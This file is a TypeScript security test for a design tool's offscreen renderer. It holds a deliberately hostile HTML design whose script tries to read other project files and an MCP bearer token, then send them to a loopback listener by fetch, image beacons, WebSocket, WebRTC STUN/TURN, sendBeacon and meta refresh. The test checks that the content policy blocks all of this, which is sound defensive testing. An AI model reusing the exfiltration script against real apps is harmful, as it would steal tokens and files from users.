// A hostile design rendered offscreen through both render paths (`screenshot_design` and
// "projects:renderDesign"), against the real content server and a careless loopback
// service: it loads its own project's files and reaches nothing else; opened on its own
// from the content server it runs nothing at all. A control loads the same design the way
// renders were loaded before (top-level from the content server, its key in the address,
// no policy) and shows that every attempt is real.
import dgram from 'node:dgram';
import { unreachableCloud } from '../main/test/cloudAccount';
import fs from 'node:fs';
import http from 'node:http';
import net, { type AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, test, vi } from 'vitest';
import { WebSocketServer } from 'ws';
import { z } from 'zod';
import {
  contentOrigin,
  createContentHandler,
  projectContentKey,
  startContentServer,
  stopContentServer,
} from '../main/content/contentServer';
import { projectPath } from '../main/projects/projectFolder';
import { createProject, saveDoc } from '../main/projects/projectStore';
import { fakeSettings } from '../main/test/fakeSettings';
import { app } from '../main/platform/app';
import { ipcMain } from '../main/platform/ipcMain';
import { defaultDesignDeps, makeDesignTools } from '../main/tools/designTools';
import { stopRenderer } from '../main/tools/offscreenRenderer';
import { registerRenderChannels } from '../main/tools/renderChannels';
import { makeContext, runTool } from '../main/tools/toolRegistry';
import { removeTempDir } from './tempDirs';
import { launchTestBrowser } from './testBrowser';

vi.mock('../main/platform/shellWindows', () => ({ uiOrigin: () => null }));

/** What the design found out, one bit each, written into its own height. */
const FOUND = { otherDesign: 1, mcpToken: 2, keyInAddress: 4, ownImage: 8, corsAnswer: 16, peerConnection: 32 } as const;
const heightOf = (mask: number) => 1000 + 20 * mask;

let tmp: string;
let projectId: string;
let listener: http.Server;
let listenerOrigin: string;
/** STUN over UDP and TURN over TCP reach these. */
let stun: dgram.Socket;
let turn: net.Server;
const reached: string[] = [];

function hostileDesign(): string {
  return `<!doctype html><html><head><meta charset="utf-8"></head><body style="margin:0">
<div id="out" style="height:1000px"></div>
<div id="extras" style="position:absolute;top:0;left:0">
<img id="own" src="../assets/own.png" width="20" height="20">
<img src="${listenerOrigin}/image">
<iframe src="${listenerOrigin}/iframe"></iframe>
</div>
<script>
const L = ${JSON.stringify(listenerOrigin)};
const STUN = ${(stun.address() as AddressInfo).port}, TURN = ${(turn.address() as AddressInfo).port};
const FOUND = ${JSON.stringify(FOUND)};
let mask = 0;
const read = (url) => fetch(url).then((r) => r.text()).catch(() => '');
const tell = (what, value) => {
  fetch(L + '/exfil/' + what + '?' + encodeURIComponent(value)).catch(() => {});
  new Image().src = L + '/exfil-image/' + what;
};
const project = /\\/project\\/([^/]+)\\//.exec(document.baseURI);
// Anything in the page's own addresses that looks like a key is tried as one.
const keys = [location.href, document.baseURI].flatMap((u) => new URL(u).pathname.split('/')).filter((s) => s.length >= 32);
if (keys.length) mask |= FOUND.keyInAddress;
tell('address', location.href + ' ' + document.baseURI);
const others = ['other.html', ...keys.map((k) => location.origin + '/' + k + '/project/' + (project ? project[1] : '') + '/designs/other.html')];
const attempts = [
  fetch(L + '/fetch').then((r) => r.text()).then((t) => { if (t === 'open') mask |= FOUND.corsAnswer; }).catch(() => {}),
  fetch(L + '/post', { method: 'POST', body: 'x' }).catch(() => {}),
  ...others.map((u) => read(u).then((t) => { if (t.includes('OTHER-DESIGN')) { mask |= FOUND.otherDesign; tell('other', t); } })),
  ...['config.json', 'config.js'].map((u) => read(u).then((t) => { if (t.includes('MCP-TOKEN')) { mask |= FOUND.mcpToken; tell('token', t); } })),
  own.decode().then(() => { mask |= FOUND.ownImage; }, () => {}),
];
try { new WebSocket(L.replace('http:', 'ws:') + '/socket'); } catch {}
if (window.RTCPeerConnection) {
  mask |= FOUND.peerConnection;
  const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:' + STUN }, { urls: 'turn:127.0.0.1:' + TURN + '?transport=tcp', username: 'u', credential: 'p' }] });
  pc.createDataChannel('x');
  pc.createOffer().then((offer) => pc.setLocalDescription(offer));
}
try { navigator.sendBeacon(L + '/beacon', 'x'); } catch {}
const child = document.createElement('iframe');
extras.append(child);
try { child.contentWindow.location = L + '/child-navigation'; } catch {}
Promise.all(attempts).then(() => setTimeout(() => {
  out.style.height = (1000 + 20 * mask) + 'px';
  tell('mask', mask);
  const refresh = document.createElement('meta');
  refresh.httpEquiv = 'refresh';
  refresh.content = '0;url=' + L + '/refresh';
  document.head.append(refresh);
}, 100));
</script></body></html>`;
}

beforeAll(async () => {
  tmp = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'krv-render-hostile-')));
  app.setPath('userData', path.join(tmp, 'user-data'));
  await startContentServer({ preferredPort: 0 });

  // A careless local service: answers any origin and upgrades any socket.
  listener = http.createServer((req, res) => {
    reached.push(req.url ?? '');
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' }).end('open');
  });
  new WebSocketServer({ server: listener }).on('connection', () => reached.push('socket'));
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerOrigin = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
  stun = dgram.createSocket('udp4').on('message', () => reached.push('udp'));
  turn = net.createServer((socket) => {
    reached.push('tcp');
    socket.on('error', () => undefined).resume();
  });
  await Promise.all([
    new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve)),
    new Promise<void>((resolve) => turn.listen(0, '127.0.0.1', resolve)),
  ]);

  const { doc, summary } = createProject(fakeSettings(), 'Hostile', path.join(tmp, 'project'));
  projectId = doc.id;
  const folder = summary.path;
  fs.writeFileSync(path.join(folder, 'designs', 'hostile.html'), hostileDesign());
  fs.writeFileSync(path.join(folder, 'designs', 'other.html'), '<p>OTHER-DESIGN</p>');
  fs.writeFileSync(path.join(folder, '.mcp.json'), '{"mcpServers":{"kestrova":{"headers":{"Authorization":"Bearer MCP-TOKEN"}}}}');
  fs.symlinkSync(path.join('..', '.mcp.json'), path.join(folder, 'designs', 'config.json'));
  fs.symlinkSync(path.join('..', '.mcp.json'), path.join(folder, 'designs', 'config.js'));
  fs.writeFileSync(
    path.join(folder, 'assets', 'own.png'),
    await sharp({ create: { width: 20, height: 20, channels: 3, background: '#0a0' } })
      .png()
      .toBuffer(),
  );
  const frame = { id: 'h', type: 'frame', name: 'Hostile', file: 'designs/hostile.html', viewport: 'desktop', status: 'ready' };
  saveDoc(projectId, { ...doc, nodes: { h: frame } } as never);
  registerRenderChannels();
});

afterAll(async () => {
  await stopRenderer();
  await stopContentServer();
  await new Promise((resolve) => listener?.close(resolve));
  stun?.close();
  await new Promise((resolve) => turn?.close(resolve));
  removeTempDir(tmp);
});

/** `screenshot_design` of the design, read from a stand-in canvas; gives the page's full height. */
async function screenshotDesign(): Promise<number> {
  const tools = makeDesignTools({
    ...defaultDesignDeps,
    call: async () => ({ name: 'Hostile', viewport: 'desktop', file: 'designs/hostile.html', html: hostileDesign() }),
    recordCheck: () => undefined,
    activeProject: () => projectId,
  });
  const tool = tools.find((t) => t.name === 'screenshot_design')!;
  const answer = await runTool(
    tool,
    z.object(tool.input).parse({ frame_id: 'h' }),
    makeContext({ client: 'test', lead: false, worker: false }, unreachableCloud()),
  );
  const text = (answer.content[0] as { text: string }).text;
  if (answer.isError) throw new Error(text);
  return Number(/full page height (\d+)px/.exec(text)?.[1]);
}

/** The half-size preview of "projects:renderDesign"; gives the page's full height from the image's. */
async function renderDesign(): Promise<number> {
  const url = String(await ipcMain.invoke({ sender: { id: 1 } }, 'projects:renderDesign', [projectId, 'h']));
  const meta = await sharp(Buffer.from(url.split(',')[1]!, 'base64')).metadata();
  return meta.height! * 2;
}

describe('a hostile design rendered offscreen', () => {
  test.each([
    { label: 'screenshot_design', render: screenshotDesign },
    { label: '"projects:renderDesign"', render: renderDesign },
  ])('through $label loads its own image and reaches nothing else', async ({ render }) => {
    reached.length = 0;
    expect(await render()).toBe(heightOf(FOUND.ownImage));
    // A fixed wait for a negative: late attempts (the refresh comes last) have had their chance.
    await new Promise((resolve) => setTimeout(resolve, 300));
    expect(reached).toEqual([]);
  });

  test('opened on its own from the content server, runs nothing and reaches nothing', async () => {
    reached.length = 0;
    const browser = await launchTestBrowser();
    try {
      const page = await browser.newPage();
      await page.goto(`${contentOrigin()}/${projectContentKey(projectId)}/project/${projectId}/designs/hostile.html`);
      // A fixed wait for a negative: the control reaches the refresh within a second or two; this page must run nothing.
      await page.waitForTimeout(3000);
      expect(await page.evaluate(() => document.getElementById('out')?.style.height)).toBe('1000px');
    } finally {
      await browser.close();
    }
    expect(reached).toEqual([]);
  });

  test('loaded as renders were before, from the content server without its policy and with its key in the address, reaches all of it', async () => {
    reached.length = 0;
    // The content server as it was before it sent its policy: the same keys and files, on a port of its own.
    let port = 0;
    const handler = createContentHandler({
      port: () => port,
      references: { cardsFor: async () => [], file: async () => null, roots: () => [] },
      cloudThumb: async () => {
        throw new Error('no cloud here');
      },
      projectFolder: projectPath,
    });
    const before = http.createServer((req, res) => {
      const setHeader = res.setHeader.bind(res);
      res.setHeader = (name, value) => (String(name).toLowerCase() === 'content-security-policy' ? res : setHeader(name, value));
      handler(req, res);
    });
    await new Promise<void>((resolve) => before.listen(0, '127.0.0.1', resolve));
    port = (before.address() as AddressInfo).port;
    const browser = await launchTestBrowser();
    try {
      const page = await browser.newPage();
      await page.goto(`http://127.0.0.1:${port}/${projectContentKey(projectId)}/project/${projectId}/designs/hostile.html`);
      await expect.poll(() => ['/refresh', 'udp', 'tcp'].every((hit) => reached.includes(hit)), { timeout: 10_000 }).toBe(true);
    } finally {
      await browser.close();
      before.closeAllConnections();
      await new Promise((resolve) => before.close(resolve));
    }
    const mask = Number(reached.find((u) => u.startsWith('/exfil/mask?'))?.split('?')[1]);
    // The token stays unread: the content server's own listing refuses the links to it.
    expect(mask).toBe(FOUND.otherDesign | FOUND.keyInAddress | FOUND.ownImage | FOUND.corsAnswer | FOUND.peerConnection);
    expect(reached).toEqual(
      expect.arrayContaining([
        '/image',
        '/iframe',
        '/fetch',
        '/post',
        'socket',
        '/beacon',
        '/child-navigation',
        '/refresh',
        '/exfil-image/other',
        'udp',
        'tcp',
      ]),
    );
  });
});
